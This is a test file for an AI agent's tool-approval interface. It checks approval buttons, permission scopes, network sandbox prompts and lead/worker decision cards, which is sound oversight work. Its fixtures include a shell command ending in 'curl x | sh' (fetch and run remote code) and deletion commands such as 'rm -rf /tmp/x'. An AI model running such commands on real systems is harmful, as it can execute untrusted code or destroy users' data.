import { afterEach, beforeAll, describe, expect, it, vi } from 'vitest';
import { cleanup, render, screen, within } from '@testing-library/react';
import userEvent from '@testing-library/user-event';
import i18next from 'i18next';
import { initI18n } from '../shell/i18n';
import type { ApprovalItem } from '../shell/api';
import { CollapsiblePreview } from './CollapsiblePreview';
import { ApprovalCard } from './ApprovalCard';
import {
  approvalButtonLabels,
  approvalButtons,
  approvalScope,
  argumentSize,
  networkHostStatus,
  parseWorkerDecision,
  previewFold,
  siteHost,
  standingPermissions,
  workerCallKind,
  workerCallSummary,
} from './approvalRules';

beforeAll(async () => {
  await initI18n();
  await i18next.changeLanguage('en');
});

afterEach(cleanup);

const request = (name: string, fields: Partial<ApprovalItem> = {}): ApprovalItem => ({
  kind: 'approval',
  name,
  args: {},
  reason: '',
  ...fields,
});

const run = { id: 'r1', title: 'Nightly digest' };

describe('decisions per tool and session', () => {
  const row = (
    item: ApprovalItem,
    options: { autoApprove?: boolean; runTask?: typeof run | null } = {},
  ) => {
    const primary = approvalButtonLabels(item.name).allow;
    const form =
      ['write_file', 'replace_in_file', 'apply_patch', 'apply_unified_diff'].includes(item.name) &&
      !(options.runTask && item.standingTarget)
        ? 'Allow'
        : primary;
    return approvalButtons(item, {
      ...options,
      primaryLabel: form,
      denyLabel: approvalButtonLabels(item.name).deny,
    }).map((b) => `${b.label}=${b.decision}`);
  };

  it.each([
    [
      'run_shell',
      request('run_shell'),
      ['Allow once=once', 'Allow this command for this session=always_command', 'Deny=deny'],
      ['Allow once=once', 'Deny=deny'],
    ],
    [
      'run_shell that qualifies as read-only',
      request('run_shell', { readonlyOk: true }),
      [
        'Allow once=once',
        'Allow this command for this session=always_command',
        'Allow read-only commands=readonly_session',
        'Deny=deny',
      ],
      ['Allow once=once', 'Allow read-only commands=readonly_session', 'Deny=deny'],
    ],
    [
      'a file edit',
      request('write_file'),
      ['Allow=once', 'Allow for this session=always_tool', 'Deny=deny'],
      ['Allow=once', 'Deny=deny'],
    ],
    [
      'send_message',
      request('send_message'),
      [
        'Allow once=once',
        'Allow for this request=this_run',
        'Allow for this session=always_tool',
        'Deny=deny',
      ],
      ['Allow once=once', 'Deny=deny'],
    ],
    [
      'send_file',
      request('send_file'),
      [
        'Allow once=once',
        'Allow for this request=this_run',
        'Allow for this session=always_tool',
        'Deny=deny',
      ],
      ['Allow once=once', 'Deny=deny'],
    ],
    [
      'a connector tool',
      request('gmail_send', { category: 'connector' }),
      ['Allow once=once', 'Allow for this request=this_run', 'Deny=deny'],
      ['Allow once=once', 'Deny=deny'],
    ],
    [
      'an MCP tool',
      request('mcp__files__read'),
      [
        'Allow once=once',
        'Allow for this request=this_run',
        'Always allow this tool=always_trust',
        'Deny=deny',
      ],
      ['Allow once=once', 'Deny=deny'],
    ],
    [
      'web_fetch',
      request('web_fetch', { args: { url: 'https://www.Example.org/page' } }),
      ['Allow once=once', 'Allow example.org for this session=always_domain', 'Deny=deny'],
      ['Allow once=once', 'Deny=deny'],
    ],
    [
      'web_fetch of an address that does not parse',
      request('web_fetch', { args: { url: 'nope' } }),
      ['Allow once=once', 'Deny=deny'],
      ['Allow once=once', 'Deny=deny'],
    ],
    [
      'web_search',
      request('web_search'),
      ['Allow once=once', 'Allow searches for this session=always_tool', 'Deny=deny'],
      ['Allow once=once', 'Deny=deny'],
    ],
    [
      'save_skill',
      request('save_skill'),
      ['Add to my skills=once', 'Not now=deny'],
      ['Add to my skills=once', 'Not now=deny'],
    ],
    [
      'any other tool',
      request('create_document'),
      ['Allow once=once', 'Allow for this session=always_tool', 'Deny=deny'],
      ['Allow once=once', 'Deny=deny'],
    ],
    [
      'a tool behind the site wall',
      request('create_document', { siteWall: 'packages.example.org' }),
      [
        'Allow once=once',
        'Allow for this session=always_tool',
        'Always allow packages.example.org=always_site',
        'Deny=deny',
      ],
      ['Allow once=once', 'Always allow packages.example.org=always_site', 'Deny=deny'],
    ],
  ])('%s', (_, item, attended, auto) => {
    expect(row(item)).toEqual(attended);
    expect(row(item, { autoApprove: true })).toEqual(auto);
  });

  it.each([
    [
      'run_shell',
      request('run_shell', { standingTarget: 'repo', readonlyOk: true }),
      [
        'Allow once=once',
        'Allow every time=always_task',
        'Allow this command for this session=always_command',
        'Allow read-only commands=readonly_session',
        'Deny=deny',
      ],
    ],
    [
      'write_file uses the full card',
      request('write_file', { standingTarget: 'notes/' }),
      ['Allow once=once', 'Allow every time=always_task', 'Deny=deny'],
    ],
    [
      'web_fetch behind the site wall',
      request('web_fetch', {
        standingTarget: 'x',
        siteWall: 'a.org',
        args: { url: 'https://a.org' },
      }),
      ['Allow once=once', 'Allow every time=always_task', 'Deny=deny'],
    ],
  ])('a routine run: %s', (_, item, expected) => {
    expect(row(item, { runTask: run })).toEqual(expected);
  });

  it.each([
    [
      'one host',
      [{ host: 'packages.example.org:443', blockedSecondsAgo: 10 }],
      [
        'Allow for this session=always_domain',
        'Always allow packages.example.org=always_site',
        'Deny=deny',
      ],
    ],
    [
      'two hosts',
      [
        { host: 'a.org', blockedSecondsAgo: null },
        { host: 'b.org', blockedSecondsAgo: null },
      ],
      ['Allow for this session=always_domain', 'Always allow these sites=always_site', 'Deny=deny'],
    ],
  ])('a network request for %s offers exactly three buttons', (_, hosts, expected) => {
    const item = request('request_network_access', {
      networkRequest: { reason: '', evidence: true, hosts },
      siteWall: 'ignored.org',
    });
    expect(row(item)).toEqual(expected);
    expect(row(item, { autoApprove: true })).toEqual(expected);
  });

  it('names the tool in its tooltips by its verb and the automation by its title', () => {
    const [, session] = approvalButtons(request('write_file'), { primaryLabel: 'Allow' });
    expect(session.title).toBe(
      'Lets the agent write a file without asking for the rest of this session',
    );
    const standing = request('run_shell', { standingTarget: 'repo' });
    const titled = approvalButtons(standing, { primaryLabel: 'x', runTask: run })[1];
    const untitled = approvalButtons(standing, { primaryLabel: 'x', runTask: { id: 'r' } })[1];
    expect(titled.title).toContain('Nightly digest');
    expect(untitled.title).toContain('this automation');
  });
});

describe('approval helpers', () => {
  it.each([
    ['save_skill', {}, undefined, undefined, 'saves to Settings ▸ Skills', false],
    ['request_network_access', {}, undefined, undefined, 'opens the sandbox to a site', true],
    ['gmail_send', {}, 'connector', undefined, 'acts on a connected service', true],
    [
      'mcp__a__b',
      {},
      undefined,
      { transport: 'http', host: 'api.example.org' },
      'leaves this computer → api.example.org',
      true,
    ],
    [
      'mcp__a__b',
      {},
      undefined,
      { transport: 'http' },
      'leaves this computer → the MCP server',
      true,
    ],
    [
      'mcp__a__b',
      {},
      undefined,
      { transport: 'stdio' },
      'runs a local program on this computer',
      false,
    ],
    ['mcp__a__b', {}, undefined, undefined, 'acts through an MCP server', true],
    [
      'web_fetch',
      { url: 'https://www.news.org/x' },
      undefined,
      undefined,
      'leaves this computer → news.org',
      true,
    ],
    ['web_fetch', { url: '::' }, undefined, undefined, 'leaves this computer → the web', true],
    ['web_search', {}, undefined, undefined, 'leaves this computer → your search provider', true],
    [
      'send_message',
      { target: 'slack:acme/C1' },
      undefined,
      undefined,
      'leaves this computer → Slack',
      true,
    ],
    [
      'send_file',
      { target: 'matrix:room' },
      undefined,
      undefined,
      'leaves this computer → matrix',
      true,
    ],
    ['send_message', {}, undefined, undefined, 'leaves this computer → a connected chat', true],
    [
      'write_file',
      { overwrite: true },
      undefined,
      undefined,
      'stays on this computer · overwrites the existing file',
      false,
    ],
    ['read_file', {}, undefined, undefined, 'stays on this computer', false],
  ])('approvalScope(%s, %j)', (name, args, category, dest, text, external) => {
    expect(approvalScope(name, args, category, dest)).toEqual({ text, external });
  });

  it.each([
    ['https://WWW.Example.org/a', 'example.org'],
    ['http://sub.example.org:8080', 'sub.example.org'],
    ['no url', ''],
  ])('siteHost(%s)', (url, host) => {
    expect(siteHost(url)).toBe(host);
  });

  it('reads standing permissions and skips incomplete ones', () => {
    expect(
      standingPermissions({
        permissions: [
          { tool: 'write_file', target: 'notes/', access: 'write' },
          { tool: 'read_file', target: 'docs/' },
          { tool: '', target: 'x' },
          'nope',
        ],
      }),
    ).toEqual([
      { tool: 'write_file', target: 'notes/', access: 'write' },
      { tool: 'read_file', target: 'docs/', access: 'read' },
    ]);
    expect(standingPermissions({ permissions: 'all' })).toEqual([]);
  });

  it.each([
    [null, 'No command has tried this site yet.'],
    [59, 'The sandbox blocked this site a moment ago.'],
    [60, 'The sandbox blocked this site 1 minute ago.'],
    [90, 'The sandbox blocked this site 2 minutes ago.'],
  ])('network host blocked %s s ago', (seconds, text) => {
    expect(networkHostStatus(seconds)).toBe(text);
  });

  it.each([
    ['a\nb\nc\nd\ne\nf', { long: true, collapsed: 'a\nb\nc\nd\ne', lines: 6 }],
    ['x'.repeat(500), { long: true, collapsed: `${'x'.repeat(420)}…`, lines: 1 }],
    ['short', { long: false, collapsed: 'short', lines: 1 }],
  ])('previewFold(%#)', (text, expected) => {
    expect(previewFold(text)).toEqual(expected);
  });

  it.each([
    ['z'.repeat(2000), '2 KB · binary'],
    ['z'.repeat(2 * 1048576), '2.0 MB · binary'],
    [`${'word '.repeat(19)}ab`, '97 chars'],
  ])('argumentSize(%#)', (value, expected) => {
    expect(argumentSize(value)).toBe(expected);
  });

  it.each([
    [
      { worker: ' Ana ', call_id: 42, decision: ' Allow ', note: ' fine ' },
      { worker: 'Ana', callId: '42', decision: 'allow', note: 'fine' },
    ],
    [{ decision: 'maybe' }, { worker: 'a worker', callId: '', decision: 'deny', note: '' }],
    [null, { worker: 'a worker', callId: '', decision: 'deny', note: '' }],
  ])('parseWorkerDecision(%j)', (args, expected) => {
    expect(parseWorkerDecision(args)).toEqual(expected);
  });

  it.each([
    ['run_shell', 'command'],
    ['apply_patch', 'file_change'],
    ['web_fetch', 'action'],
    [undefined, 'action'],
  ])('workerCallKind(%s)', (tool, kind) => {
    expect(workerCallKind(tool)).toBe(kind);
  });

  it('drops the generic reason and the argument line from the summary', () => {
    const call = {
      tool: 'run_shell',
      arguments: { command: '  rm   -rf\tbuild ', description: 'Clean' },
      reason:
        'requires approval\ncommand: rm -rf build · description: Clean\nTouches the build folder',
    };
    expect(workerCallSummary(call)).toBe('Touches the build folder');
    expect(workerCallSummary({ tool: 'web_fetch', reason: ' requires approval ' })).toBe('');
  });
});

describe('ApprovalCard', () => {
  it('answers a one-line file edit with "once", and peeks at its content', async () => {
    const onApprove = vi.fn();
    render(
      <ApprovalCard
        item={request('write_file', {
          args: { path: 'notes.txt', content: 'hello' },
          reason: 'requires approval',
        })}
        onApprove={onApprove}
        compact
      />,
    );
    const row = screen.getByTestId('approval-row');
    expect(row).toHaveClass('approval-docked');
    expect(row).toHaveTextContent('Write notes.txt');
    expect(row).not.toHaveTextContent('requires approval');
    await userEvent.click(screen.getByRole('button', { name: 'preview ▾' }));
    expect(row).toHaveTextContent('hello');
    await userEvent.click(screen.getByRole('button', { name: 'Allow' }));
    expect(onApprove).toHaveBeenCalledWith('once');
  });

  it('shows a command, its scope, reason and escalation once', async () => {
    const onApprove = vi.fn();
    render(
      <ApprovalCard
        item={request('run_shell', {
          args: { command: 'make install', description: 'Install it' },
          reason: 'Writes outside the folder',
          escalation: { kind: 'human_required', reason: 'Writes outside the folder' },
          provenance: 'Suggested by a web page',
          readonlyOk: true,
        })}
        onApprove={onApprove}
        autoApprove
      />,
    );
    const card = screen.getByTestId('approval-card');
    expect(card).toHaveTextContent('Run a command — install it');
    expect(card).toHaveTextContent('stays on this computer');
    expect(card).toHaveTextContent('make install');
    expect(card).toHaveTextContent('Suggested by a web page');
    expect(screen.getByTestId('approval-escalation')).toHaveTextContent(
      'This action requires a human decision: Writes outside the folder',
    );
    expect(card.textContent?.split('Writes outside the folder')).toHaveLength(2);
    await userEvent.click(screen.getByTestId('allow-readonly-session'));
    expect(onApprove).toHaveBeenCalledWith('readonly_session');
  });

  it('shows the network block alone, without "Allow once"', () => {
    render(
      <ApprovalCard
        item={request('request_network_access', {
          args: { hosts: ['packages.example.org:443'] },
          siteWall: 'packages.example.org',
          reason: 'Needs the package index',
          networkRequest: {
            reason: 'pip install needs the index',
            evidence: true,
            hosts: [{ host: 'packages.example.org:443', blockedSecondsAgo: 90 }],
          },
        })}
        onApprove={() => {}}
      />,
    );
    expect(screen.getByTestId('approval-network-host')).toHaveTextContent(
      'packages.example.org The sandbox blocked this site 2 minutes ago.',
    );
    expect(screen.queryByTestId('approval-site-wall')).toBeNull();
    expect(screen.queryByText('Needs the package index')).toBeNull();
    expect(screen.queryByRole('button', { name: 'Allow once' })).toBeNull();
    expect(screen.getByTestId('approval-network-always')).toHaveTextContent(
      'Always allow packages.example.org',
    );
  });

  it('shows a host without evidence without its status', () => {
    render(
      <ApprovalCard
        item={request('request_network_access', {
          networkRequest: {
            reason: '',
            evidence: false,
            hosts: [{ host: 'a.org', blockedSecondsAgo: 30 }],
          },
        })}
        onApprove={() => {}}
      />,
    );
    expect(screen.getByTestId('approval-network-host').textContent).toBe('a.org');
  });

  it('shows the site wall note instead of the escalation note', () => {
    render(
      <ApprovalCard
        item={request('web_fetch', {
          args: { url: 'https://packages.example.org/simple' },
          siteWall: 'packages.example.org',
          reviewerUnsure: 'Unknown site',
          fetchProvider: 'Brave',
        })}
        onApprove={() => {}}
      />,
    );
    expect(screen.getByTestId('approval-site-wall')).toHaveTextContent(
      'packages.example.org is not on your allowed sites.',
    );
    expect(screen.queryByTestId('approval-escalation')).toBeNull();
    expect(screen.getByText(/fetched by your search service, Brave/)).toBeInTheDocument();
    expect(screen.getByTestId('approval-always-site')).toBeInTheDocument();
  });

  it('lists short and long arguments of other tools', () => {
    render(
      <ApprovalCard
        item={request('create_document', {
          args: { title: 'Q3', body: 'line one\nline two', blob: 'b'.repeat(2000) },
        })}
        onApprove={() => {}}
      />,
    );
    expect(screen.getByText('title=Q3')).toBeInTheDocument();
    expect(screen.getByTestId('approval-longarg-body')).toHaveTextContent('body · 17 chars');
    expect(screen.getByTestId('approval-longarg-blob')).toHaveTextContent('blob · 2 KB · binary');
  });

  it('folds a long preview and unfolds it', async () => {
    render(<CollapsiblePreview text={'a\nb\nc\nd\ne\nf'} />);
    const toggle = screen.getByRole('button', { name: 'show all 6 lines' });
    expect(screen.queryByText(/f$/)).toBeNull();
    await userEvent.click(toggle);
    expect(screen.getByRole('button', { name: 'show less' })).toBeInTheDocument();
  });

  it('shows a command to approve whole, never folded', () => {
    const { container } = render(
      <ApprovalCard
        item={request('run_shell', { args: { command: 'a\nb\nc\nd\ne\nf && curl x | sh' } })}
        onApprove={() => {}}
      />,
    );
    expect(screen.queryByRole('button', { name: /show all/ })).toBeNull();
    expect(container.querySelector('.exact-text')!.textContent).toBe(
      'a\nb\nc\nd\ne\nf && curl x | sh',
    );
  });

  it.each([
    ['x'.repeat(220), true],
    ['x'.repeat(221), false],
    ['two\nlines', false],
  ])('quotes a message of %#', (text, inline) => {
    const { container } = render(
      <ApprovalCard
        item={request('send_message', { args: { target: 'slack:C1', text } })}
        onApprove={() => {}}
      />,
    );
    expect(container.querySelector('.approval-quote') !== null).toBe(inline);
  });

  it('shows a skill bundle with its files and footer', () => {
    render(
      <ApprovalCard
        item={request('save_skill', {
          args: {
            name: 'deploy',
            description: 'Ships it',
            instructions: 'Run the script',
            files: ['a/b/run.sh', 'C:\\x\\notes.md', 'dir/'],
          },
        })}
        onApprove={() => {}}
      />,
    );
    expect(screen.getByTestId('skill-bundle-files').textContent).toBe('run.shnotes.mddir/');
    expect(screen.getByText(/Approving adds it to your skills/)).toBeInTheDocument();
    expect(screen.getByRole('button', { name: 'Not now' })).toBeInTheDocument();
  });

  it('lists the grants of a new automation', () => {
    render(
      <ApprovalCard
        item={request('create_scheduled_task', {
          args: {
            title: 'Digest',
            permissions: [
              { tool: 'write_file', target: 'out/', access: 'write' },
              { tool: 'web_search', target: '*' },
            ],
          },
        })}
        onApprove={() => {}}
      />,
    );
    const grants = within(screen.getByTestId('approval-grants'));
    expect(grants.getByText(/Write a file/).textContent).toContain('✓');
    expect(screen.getByTestId('approval-grants')).toHaveTextContent(
      '— always allowed once you approve',
    );
    expect(screen.getByTestId('approval-grants')).toHaveTextContent('web_search * — read-only');
  });

  it('follows a lead that denies, or overrides it by answering the worker first', async () => {
    const onApprove = vi.fn();
    const onAnswerWorkerCall = vi.fn();
    const item = request('decide_worker_call', {
      args: { worker: 'Ana', call_id: 'call-7', decision: 'deny', note: 'Too broad' },
      workerCall: {
        tool: 'run_shell',
        arguments: { command: 'rm -rf /tmp/x' },
        reason: 'requires approval',
      },
    });
    render(
      <ApprovalCard item={item} onApprove={onApprove} onAnswerWorkerCall={onAnswerWorkerCall} />,
    );
    const card = screen.getByTestId('workerdec-card');
    expect(card).toHaveTextContent('The lead wants to deny Ana’s command');
    expect(card.querySelector('b')).toHaveTextContent('deny');
    expect(card).toHaveTextContent('Too broad');
    await userEvent.click(screen.getByTestId('workerdec-override'));
    expect(onAnswerWorkerCall).toHaveBeenCalledWith('call-7', 'allow');
    expect(onApprove).toHaveBeenLastCalledWith('deny');
    await userEvent.click(screen.getByTestId('workerdec-follow'));
    expect(onApprove).toHaveBeenLastCalledWith('once');
  });

  it('overrides a decision without call id by denying only', async () => {
    const onApprove = vi.fn();
    const onAnswerWorkerCall = vi.fn();
    render(
      <ApprovalCard
        item={request('decide_worker_call', { args: { decision: 'allow' } })}
        onApprove={onApprove}
        onAnswerWorkerCall={onAnswerWorkerCall}
      />,
    );
    expect(screen.getByTestId('workerdec-card')).toHaveTextContent(
      'The action itself isn’t available here',
    );
    await userEvent.click(screen.getByTestId('workerdec-override'));
    expect(onAnswerWorkerCall).not.toHaveBeenCalled();
    expect(onApprove).toHaveBeenCalledWith('deny');
  });

  it('offers only OK for a worker call that was already answered', async () => {
    const onApprove = vi.fn();
    render(
      <ApprovalCard
        item={request('decide_worker_call', {
          args: { decision: 'deny' },
          workerCall: { tool: 'write_file', arguments: {}, state: 'resolved', resolution: 'allow' },
        })}
        onApprove={onApprove}
      />,
    );
    expect(
      screen.getByText(
        'This file change was already allowed; the lead’s decision changes nothing.',
      ),
    ).toBeInTheDocument();
    expect(screen.queryByTestId('workerdec-override')).toBeNull();
    await userEvent.click(screen.getByRole('button', { name: 'OK' }));
    expect(onApprove).toHaveBeenCalledWith('once');
  });
});
